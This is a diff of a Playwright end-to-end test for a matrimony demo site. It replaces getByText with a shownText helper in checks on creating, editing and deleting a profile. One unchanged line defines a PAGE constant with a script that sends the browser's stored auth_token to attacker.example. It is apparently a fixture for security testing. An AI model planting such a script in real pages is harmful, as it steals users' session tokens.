@@ -7,7 +7,7 @@ import { ageOn } from '../dev/server/routes/accounts';
 import { DEFAULT_DEMO_PASSWORD } from '../dev/server/server';
 import { matrimonyMembers, seedShaadiState } from '../dev/server/seed/matrimony';
 import { DEMO_EMAIL, seedMembers } from '../dev/server/seed/members';
-import { collectErrors, origin, pushRoute, screenshot, signInStored, standInOfItsOwn } from './helpers';
+import { collectErrors, origin, pushRoute, screenshot, shownText, signInStored, standInOfItsOwn } from './helpers';
 
 const MEDIA = path.resolve(__dirname, '../dev/server/seed/media');
 const PAGE = '<!doctype html><script>fetch("https://attacker.example/?t=" + localStorage.getItem("auth_token"))</script>';
@@ -178,7 +178,7 @@ test('the demo member creates a profile, edits it, saves it unchanged and delete
   await expect(page.getByText('aarav_kundli.pdf')).toBeVisible();
   await screenshot(page, 'shaadi_form_create');
   await page.getByRole('button', { name: 'Create Profile' }).click();
-  await expect(page.getByText('Shaadi Vivah profile created!')).toBeVisible();
+  await expect(shownText(page, 'Shaadi Vivah profile created!')).toBeVisible();
   // The new profile is the last tile of the reloaded grid.
   await expect(tile(page, 'Priya')).toBeVisible();
   await tile(page, 'Priya').hover();
@@ -196,21 +196,21 @@ test('the demo member creates a profile, edits it, saves it unchanged and delete
   await page.getByLabel('Education').fill('M.Tech');
   await screenshot(page, 'shaadi_form_edit');
   await page.getByRole('button', { name: 'Save Changes' }).click();
-  await expect(page.getByText('Successfully Updated: Education')).toBeVisible();
+  await expect(shownText(page, 'Successfully Updated: Education')).toBeVisible();
   await expect(page.getByRole('heading', { name: 'AARAV' })).toBeVisible();
 
   await page.getByRole('button', { name: 'Profile options' }).click();
   await page.getByRole('button', { name: 'Edit Profile' }).click();
   await expect(page.getByLabel('Education')).toHaveValue('M.Tech');
   await page.getByRole('button', { name: 'Save Changes' }).click();
-  await expect(page.getByText('No changes detected')).toBeVisible();
+  await expect(shownText(page, 'No changes detected')).toBeVisible();
   await page.getByRole('button', { name: 'Back' }).locator('visible=true').first().click();
 
   await page.getByRole('button', { name: 'Profile options' }).click();
   await page.getByRole('button', { name: 'Delete Profile' }).click();
-  await expect(page.getByText('Delete Profile?')).toBeVisible();
+  await expect(shownText(page, 'Delete Profile?')).toBeVisible();
   await page.getByRole('button', { name: 'Delete', exact: true }).click();
-  await expect(page.getByText('Profile deleted successfully!')).toBeVisible();
+  await expect(shownText(page, 'Profile deleted successfully!')).toBeVisible();
   await expect(page.getByRole('heading', { name: 'Shaadi Vivah', exact: true })).toBeVisible();
   expect(errors).toEqual([]);
 });
